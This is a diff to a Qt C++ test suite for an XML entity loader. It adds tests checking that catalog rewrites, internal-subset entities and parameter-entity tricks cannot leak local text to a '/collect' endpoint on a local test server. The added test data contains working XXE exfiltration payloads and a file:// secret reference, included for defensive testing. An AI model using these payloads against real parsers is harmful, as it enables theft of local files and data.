@@ -139,6 +139,7 @@ void TestEntityLoader::initTestCase()
                  "<catalog xmlns=\"urn:oasis:names:tc:entity:xmlns:xml:catalog\">\n"
                  "  <rewriteSystem systemIdStartString=\"http://rewrite.test/sys/\" rewritePrefix=\"file://{dir}/pkg/\"/>\n"
                  "  <rewriteURI uriStartString=\"http://rewrite.test/uri/\" rewritePrefix=\"file://{dir}/pkg/\"/>\n"
+                 "  <rewriteSystem systemIdStartString=\"http://rewrite.test/net/\" rewritePrefix=\"http://127.0.0.1:{port2}/\"/>\n"
                  "  <delegateSystem systemIdStartString=\"http://delegate.test/\" catalog=\"file://{dir}/delegated.xml\"/>\n"
                  "  <nextCatalog catalog=\"file:///etc/xml/catalog\"/>\n"
                  "</catalog>\n"))
@@ -263,8 +264,13 @@ void TestEntityLoader::initTestCase()
     serve("/uses-rewrite.dtd", QStringLiteral("<!ENTITY % a SYSTEM \"http://rewrite.test/sys/sub/mod.ent\">\n%a;\n"
                                               "<!ENTITY % b SYSTEM \"http://rewrite.test/uri/uri.ent\">\n%b;\n"
                                               "<!ENTITY % c SYSTEM \"http://delegate.test/delegated.ent\">\n%c;\n"));
+    serve("/uses-rewrite-net.dtd", QStringLiteral("<!ENTITY % a SYSTEM \"http://rewrite.test/net/mod.ent\">\n%a;\n"));
     // local text in a request
     serve("/send-notes.dtd", sendingNotes());
+    serve("/sysid-from-subset.dtd", QStringLiteral("<!ENTITY % x SYSTEM %sys;>\n%x;\n<!ELEMENT d EMPTY>\n"));
+    serve("/notes-in-content.dtd", QStringLiteral("<!ENTITY % eval \"<!ENTITY leak SYSTEM "
+                                                  "'http://127.0.0.1:{port}/collect?d=%notes;'>\">\n"
+                                                  "%eval;\n<!ELEMENT d ANY>\n"));
     serve("/send-notes.mod", sendingNotes());
     // an http DTD that a local internal subset customises
     serve("/customised.dtd", QStringLiteral("<!ENTITY % local.inline \"\">\n"
@@ -346,6 +352,9 @@ void TestEntityLoader::originRule_data()
                 << QStringLiteral("<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/rewrite-%1-%2.dtd\"><d/>").arg(w).arg(i)
                 << local << "dtd2" << QStringList{QStringLiteral("/rewrite-%1-%2.dtd").arg(w).arg(i)}
                 << QStringList{"/collect"};
+    QTest::newRow("a module the catalog rewrites to another origin, for an http DTD")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/uses-rewrite-net.dtd\"><d/>" << local << "dtd2"
+        << QStringList{"/uses-rewrite-net.dtd"} << QStringList{};
     QTest::newRow("modules the catalog rewrites to its folder, for an http DTD")
         << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/uses-rewrite.dtd\"><d a=\"1\" b=\"2\"/>" << local << ""
         << QStringList{"/uses-rewrite.dtd"} << QStringList{};
@@ -358,6 +367,10 @@ void TestEntityLoader::originRule_data()
     QTest::newRow("exfiltration: an http DTD expands an entity of the internal subset")
         << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/send-notes.dtd\" [<!ENTITY % notes \"LOCAL-NOTES-5b2d\">]><d/>"
         << local << "dtd2" << QStringList{"/send-notes.dtd"} << QStringList{"/collect"};
+    QTest::newRow("exfiltration: an http DTD takes a system identifier from the internal subset")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/sysid-from-subset.dtd\" "
+           "[<!ENTITY % sys '\"http://127.0.0.1:{port}/collect?d=LOCAL-NOTES-5b2d\"'>]><d/>"
+        << local << "dtd2" << QStringList{"/sysid-from-subset.dtd"} << QStringList{"/collect"};
     QTest::newRow("exfiltration: an http module expands a local file its local DTD names")
         << "<!DOCTYPE d SYSTEM \"net-module.dtd\"><d/>" << local << "dtd2" << QStringList{"/send-notes.mod"}
         << QStringList{"/collect"};
@@ -539,6 +552,10 @@ void TestEntityLoader::readAfterParse_data()
     QTest::newRow("a local file named by a document read over https")
         << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"file://{dir}/secret.txt\">]><d>&secret;</d>"
         << "https://127.0.0.1:{port}/doc.xml" << "secret" << "" << "may not name a local file";
+    QTest::newRow("an entity an http DTD declared with local text in its reference")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/notes-in-content.dtd\" [<!ENTITY % notes SYSTEM \"notes.ent\">]>"
+           "<d>&leak;</d>"
+        << local << "leak" << "" << "holds local text";
     QTest::newRow("a relative reference in a document without a place")
         << "<!DOCTYPE d [<!ELEMENT d ANY><!ENTITY part SYSTEM \"part.xml\">]><d>&part;</d>" << "" << "part" << ""
         << "cannot resolve";
@@ -569,6 +586,7 @@ void TestEntityLoader::readAfterParse()
     QCOMPARE(read, text);
     QVERIFY2(reason.contains(why), qPrintable(reason));
     QVERIFY(!reason.contains(QString::fromLatin1(SECRET)));
+    QVERIFY(!reason.contains(QString::fromLatin1(NOTES)));
     QCOMPARE(m_server.requests(), QList<QByteArray>());
 }
 
